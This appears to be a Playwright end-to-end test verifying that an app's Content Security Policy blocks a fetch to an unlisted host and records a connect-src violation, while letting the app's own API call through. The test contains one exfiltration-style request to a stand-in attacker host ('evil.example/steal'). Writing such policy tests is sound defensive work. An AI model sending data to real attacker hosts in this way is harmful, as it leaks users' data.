import { expect, test } from '@playwright/test';
import { enterApp } from './helpers';

test.describe('the documents’ policy', () => {
  test('blocks a call to a host the settings do not name, and lets the service through', async ({ page }) => {
    await enterApp(page);
    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        violations.push(event.effectiveDirective),
      );
      const foreign = await fetch('https://evil.example/steal?t=1').then(
        () => 'reached',
        () => 'blocked',
      );
      const own = await fetch('api/v2/nothing').then((response) => response.status);
      await new Promise((resolve) => setTimeout(resolve, 50));
      return { foreign, own, violations };
    });
    expect(outcome).toEqual({ foreign: 'blocked', own: 404, violations: ['connect-src'] });
  });
});
